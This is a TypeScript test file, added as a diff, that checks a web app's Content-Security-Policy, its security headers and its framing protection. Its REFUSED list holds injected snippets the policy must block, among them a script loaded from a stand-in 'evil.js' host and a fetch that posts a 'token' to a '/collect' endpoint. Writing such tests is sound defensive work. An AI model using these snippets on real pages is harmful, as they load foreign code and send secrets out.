@@ -1,0 +1,118 @@
+// The page's own defences: the Content-Security-Policy that the build carries and the demo
+// server repeats, and the other headers of the server. Every other browser test runs the app
+// under the same policy, and fails on any refusal of it.
+import assert from 'node:assert/strict';
+import { after, before, test } from 'node:test';
+
+import { startRun, type E2eRun } from './harness';
+
+let run: E2eRun;
+
+before(
+  async () => {
+    run = await startRun();
+  },
+  { timeout: 300_000 },
+);
+
+after(() => run.close());
+
+test('the page carries its policy, and the server sends it with the other headers', async () => {
+  const reply = await fetch(run.appOrigin);
+  const header = reply.headers.get('content-security-policy') ?? '';
+  assert.equal(reply.headers.get('x-content-type-options'), 'nosniff');
+  assert.equal(reply.headers.get('referrer-policy'), 'no-referrer');
+
+  const directives = new Map(
+    header.split('; ').map((directive) => {
+      const [name = '', ...sources] = directive.split(' ');
+      return [name, sources.join(' ')];
+    }),
+  );
+  assert.deepEqual(Object.fromEntries(directives), {
+    'default-src': "'none'",
+    'script-src': "'self'",
+    'style-src': "'self' 'unsafe-inline'",
+    'img-src': "'self'",
+    'font-src': "'self'",
+    'connect-src': `'self' ${run.portal.origin}`,
+    'object-src': "'none'",
+    'base-uri': "'none'",
+    'form-action': "'none'",
+    'frame-ancestors': "'none'",
+  });
+
+  const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(
+    await reply.text(),
+  )?.[1];
+  assert.equal(meta, header.replace("; frame-ancestors 'none'", ''));
+});
+
+// What the app never does, done in its page: each is refused, and the refusal fails the case.
+const REFUSED: [string, string, RegExp][] = [
+  [
+    'an injected inline script',
+    `const script = document.createElement('script');
+     script.textContent = 'window.injected = true';
+     document.head.append(script);`,
+    /script-src-elem refused inline/,
+  ],
+  [
+    'a script from another origin',
+    `const script = document.createElement('script');
+     script.src = 'http://127.0.0.2:9/evil.js';
+     document.head.append(script);`,
+    /script-src-elem refused http:\/\/127\.0\.0\.2:9\/evil\.js/,
+  ],
+  [
+    'a request to another origin than the API',
+    `fetch('http://127.0.0.2:9/collect', { method: 'POST', body: 'token' }).catch(() => {});`,
+    /connect-src refused http:\/\/127\.0\.0\.2:9\/collect/,
+  ],
+  [
+    'an image from another origin',
+    `new Image().src = 'http://127.0.0.2:9/pixel.png';`,
+    /img-src refused http:\/\/127\.0\.0\.2:9\/pixel\.png/,
+  ],
+  [
+    'a form that posts',
+    `const form = document.createElement('form');
+     form.method = 'post';
+     form.action = '/elsewhere';
+     document.body.append(form);
+     form.submit();`,
+    /form-action refused/,
+  ],
+];
+
+for (const [name, source, report] of REFUSED) {
+  test(`the policy refuses ${name}, and the case fails on it`, async () => {
+    await assert.rejects(
+      run.withApp({}, async (page) => {
+        await page.evaluate(`setTimeout(() => { ${source} })`);
+        await page.waitForTimeout(300);
+        assert.equal(await page.evaluate('window.injected'), undefined);
+      }),
+      (error: Error) => {
+        assert.match(error.message, /Content-Security-Policy: /);
+        assert.match(error.message, report);
+        return true;
+      },
+    );
+  });
+}
+
+test('another site cannot frame the app', async () => {
+  await run.withApp({}, async (page) => {
+    const framing = await page.context().newPage();
+    try {
+      await framing.setContent(`<iframe src="${run.appOrigin}"></iframe>`);
+      await framing.waitForTimeout(1000);
+      const frame = framing.frames()[1];
+      assert.ok(frame, 'no frame');
+      assert.equal(await frame.locator('#root').count(), 0, 'the app loaded in the frame');
+    } finally {
+      await framing.close();
+    }
+  });
+});
